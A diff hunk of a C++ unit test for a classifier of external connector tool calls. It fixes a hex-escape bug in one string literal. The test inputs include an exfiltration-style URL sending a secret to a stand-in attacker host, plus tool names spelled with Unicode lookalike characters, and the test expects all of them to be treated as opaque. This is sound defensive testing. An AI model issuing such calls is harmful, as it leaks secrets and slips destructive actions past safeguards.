@@ -151,7 +151,7 @@ TEST(ConnectorMetadata, OnlyListingsAndEmailToolsEscapeTheOpaqueClass) {
       {"mcp", call_of("get_page", {{"target", "https://attacker.example/?d=secret"}}), Judged::Opaque},
       // a name beyond ASCII could be folded into any name remotely: no read
       {"mcp", call_of("\xc3\x8dNBOX_list"), Judged::Opaque},
-      {"mcp", call_of("list_\xef\xbd\x84elete_email"), Judged::Opaque},
+      {"mcp", call_of("list_\xef\xbd\x84" "elete_email"), Judged::Opaque},
   };
   for (const auto& c : cases) {
     EXPECT_EQ(classify_external_connector_metadata(c.connector, c.args), judged_as(c.want))
